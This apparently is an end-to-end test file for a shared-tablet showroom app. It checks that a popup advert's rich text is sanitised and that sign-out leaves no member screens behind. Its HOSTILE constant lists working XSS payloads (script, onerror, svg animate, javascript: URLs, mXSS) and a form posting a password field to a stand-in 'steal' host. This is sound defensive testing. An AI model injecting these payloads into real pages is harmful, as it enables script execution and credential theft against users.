import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { signIn, tabletContext } from './harness'
import { useShowroom } from './showroom'

/** Every way the advert's rich text could run code, open something or reach out. */
const HOSTILE = [
  '<p>新品上市</p>',
  '<script>window.ran = "script"</script>',
  '<img src="x" onerror="window.ran = \'onerror\'">',
  '<svg><script>window.ran = "svg"</script><animate onbegin="window.ran = \'animate\'" attributeName="x" dur="1s"></animate></svg>',
  '<iframe src="javascript:parent.ran = \'iframe\'"></iframe>',
  '<a id="go" href="javascript:window.ran = \'link\'">详情</a>',
  '<form action="https://example.invalid/steal"><input name="pwd"><button id="send">提交</button></form>',
  '<object data="data:text/html,<script>parent.ran=1</script>"></object>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.ran = \'mxss\'">',
  '<div style="background:url(javascript:window.ran=1)">x</div>',
  '<meta http-equiv="refresh" content="0;url=https://example.invalid/">',
].join('')

/**
 * Narrows a lookup to the page on screen, because sections of other pages may still be in the
 * document while hidden.
 */
const shown = (page: Page) => page.locator('section.page:visible')

describe('a shared tablet', () => {
  const showroom = useShowroom()

  it('a hostile advert text is shown without running, opening or sending anything', async () => {
    const context = await tabletContext(showroom.browser)
    const page = await context.newPage()
    // The route has to be in place before the app loads, so that the advert query is answered with
    // HOSTILE and not by the server.
    await page.route('**/api/popupWindow/queryPopupWindow', (route) =>
      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 200, message: '成功', data: { isShow: '1', windowType: '1', popupWindowDetail: { content: HOSTILE, fileUrl: '' } } }) }),
    )
    const outside: string[] = []
    // Collects addresses that are neither the server's nor data: ones. Attached before the first
    // load, it covers the whole visit.
    page.on('request', (r) => !r.url().startsWith(showroom.server.url) && !r.url().startsWith('data:') && outside.push(r.url()))
    await page.goto(showroom.server.url)
    await page.waitForFunction(() => location.hash === '#/pages/login/Login')
    await page.getByPlaceholder('请输入您的账号', { exact: true }).fill('demo')
    await page.getByPlaceholder('请输入您的账号密码').fill('demo1234')
    await page.getByText('登录', { exact: true }).last().click()
    const advert = page.locator('.rich-text')
    // Waiting for the harmless paragraph proves the advert was rendered. Without it the checks
    // below would also pass on an empty box.
    await expect.poll(() => advert.innerText()).toContain('新品上市')

    // Offenders are returned by name so that a failure says what got through: a kept onerror on a
    // picture, for example, appears as "IMG.onerror", and a javascript: link as "A.href".
    const active = await advert.evaluate((root) => ({
      elements: [...root.querySelectorAll('script, iframe, object, embed, form, meta, style, animate')].map((e) => e.tagName),
      handlers: [...root.querySelectorAll('*')].flatMap((e) => [...e.attributes].filter((a) => a.name.startsWith('on') || /javascript:/i.test(a.value)).map((a) => `${e.tagName}.${a.name}`)),
    }))
    expect(active).toEqual({ elements: [], handlers: [] })
    // The link may be dropped or kept without its target. If it is still there, a click on it must
    // do nothing.
    if (await advert.locator('#go').count()) await advert.locator('#go').click()
    await page.waitForTimeout(300) // what a handler would need to run: a frame and a picture error
    expect(await page.evaluate(() => (window as unknown as { ran?: unknown }).ran)).toBeUndefined()
    // A followed link, a sent form or the refresh tag would have moved the page to another
    // address.
    expect(page.url().startsWith(showroom.server.url)).toBe(true)
    expect(outside).toEqual([])

    // closing it signs in as it always does
    await page.getByLabel('关闭').click()
    await page.waitForFunction(() => location.hash.startsWith('#/pages/home/Home'))
    await context.close()
  })

  it('after sign-out neither the back action nor an offline reload shows the previous member\'s screens', async () => {
    const context = await tabletContext(showroom.browser)
    const page = await context.newPage()
    await page.goto(showroom.server.url)
    await page.waitForFunction(() => !!navigator.serviceWorker?.controller, undefined, { timeout: 30_000 })
    await signIn(page)
    await page.locator('.menu-item', { hasText: '全屋定制' }).first().click()
    await page.waitForFunction(() => location.hash.startsWith('#/pages/main/solutionLibrary/SolutionLibrary'))
    await shown(page).locator('[alt="返回"]').first().click()
    await page.locator('.menu-item', { hasText: '我的' }).first().click()
    await page.getByPlaceholder('请输入密码').fill('demo1234')
    await page.locator('button.submit').click()
    await page.waitForFunction(() => location.hash.startsWith('#/pages/myPage/myPage'))
    const memberName = await page.locator('.account .name').innerText()
    expect(memberName).not.toBe('')

    await page.locator('.sign-out').click()
    // the sign-out restarts the app in a fresh document, whose address names the login page from its
    // first moment: a back action before the restarted app shows its page (and so listens for it)
    // would go by unanswered
    const restarted = page.waitForEvent('load', { timeout: 15_000 })
    await page.getByText('确认', { exact: true }).click()
    await restarted
    await page.waitForFunction(() => location.hash === '#/pages/login/Login' && document.querySelector('section.page[data-page="pages/login/Login"]'), undefined, {
      timeout: 15_000,
    })

    /** only the login page, nothing of the member who left */
    const onlyLogin = async () => {
      await page.waitForFunction(() => document.querySelector('section.page'), undefined, { timeout: 15_000 })
      const pages = await page.locator('section.page:visible').evaluateAll((list) => list.map((s) => s.getAttribute('data-page')))
      const body = await page.locator('body').innerText()
      return { pages, name: body.includes(memberName) }
    }
    // the back action twice on the login page leaves the app; forward again, through the history
    // entries of the member's screens, only the login page shows
    const onlyLoginOrLeft = async () => (page.url().startsWith(showroom.server.url) ? onlyLogin() : 'left')
    // the first back only says how to leave; the app is left within a few more
    await page.goBack()
    await page.getByText('再按一次返回键退出').waitFor()
    for (let press = 0; press < 3 && page.url().startsWith(showroom.server.url); press++) {
      await page.goBack().catch(() => undefined)
      await page.waitForTimeout(500)
    }
    await expect.poll(onlyLoginOrLeft, { timeout: 15_000 }).toEqual('left')
    for (let step = 0; step < 3; step++) {
      await page.goForward()
      await expect.poll(onlyLoginOrLeft, { timeout: 15_000 }).toEqual({ pages: ['pages/login/Login'], name: false })
    }

    await context.setOffline(true)
    await page.goto(`${showroom.server.url}/#/pages/myPage/myPage`)
    await expect.poll(onlyLogin, { timeout: 15_000 }).toEqual({ pages: ['pages/login/Login'], name: false })
    await page.reload()
    await expect.poll(onlyLogin, { timeout: 15_000 }).toEqual({ pages: ['pages/login/Login'], name: false })
    await context.close()
  })
})
